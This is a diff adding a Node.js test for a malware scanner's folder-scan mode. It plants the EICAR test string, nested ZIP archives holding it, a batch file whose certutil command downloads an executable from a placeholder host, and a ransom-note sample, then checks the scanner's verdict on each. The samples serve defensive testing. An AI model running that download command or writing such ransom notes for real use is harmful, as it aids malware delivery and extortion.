@@ -1,0 +1,49 @@
+import assert from "node:assert/strict";
+import { execFileSync } from "node:child_process";
+import { mkdirSync, writeFileSync } from "node:fs";
+import { basename, join } from "node:path";
+import test from "node:test";
+import { build, privateHome } from "./driver.mjs";
+
+/** Packs the test file into a ZIP, that into another, and so on. */
+const nestedArchives = `
+import io, sys, zipfile
+folder, content = sys.argv[1], sys.argv[2].encode()
+for depth in (1, 2, 3):
+    archive = io.BytesIO()
+    with zipfile.ZipFile(archive, "w", zipfile.ZIP_DEFLATED) as packed:
+        packed.writestr("inner.zip" if depth > 1 else "test.com", content)
+    content = archive.getvalue()
+    open(f"{folder}/deep{depth}.zip", "wb").write(content)
+`;
+
+test("--scan tells the verdict on every file of a folder", (t) => {
+  const home = privateHome(t);
+  const folder = join(home, "files");
+  mkdirSync(folder);
+  // Never whole in this file, which would be a finding itself.
+  const eicar = String.raw`X5O!P%@AP[4\PZX54(P^)7CC)7}$` + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
+  const download = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
+  const files = {
+    "test.com": eicar,
+    "run.bat": "@echo off\r\n" + download,
+    "comment.bat": "@echo off\r\nrem " + download,
+    "README.txt": "All your files have been encrypted. To pay the ransom, open our .onion site with your personal id in bitcoin.",
+    "notes.txt": "Buy milk.",
+  };
+  for (const [name, content] of Object.entries(files)) writeFileSync(join(folder, name), content);
+  execFileSync("python3", ["-c", nestedArchives, folder, eicar]);
+
+  const output = execFileSync(join(build, "bin/quelvane-driver"), ["--scan", folder], { env: { HOME: home }, encoding: "utf8" });
+  const verdicts = output.trimEnd().split("\n").map((line) => line.split("\t"));
+  assert.deepEqual(Object.fromEntries(verdicts.map(([verdict, name, path]) => [basename(path), `${verdict} ${name}`.trim()])), {
+    "test.com": "malicious Malware.Known.Signature",
+    "deep1.zip": "malicious Malware.Known.Signature",
+    "deep2.zip": "malicious Malware.Known.Signature",
+    "deep3.zip": "not looked inside",
+    "run.bat": "suspicious YARA.Suspicious.Batch.Download",
+    "comment.bat": "clean",
+    "README.txt": "suspicious YARA.Ransomware.FileExtension.Warning",
+    "notes.txt": "clean",
+  });
+});
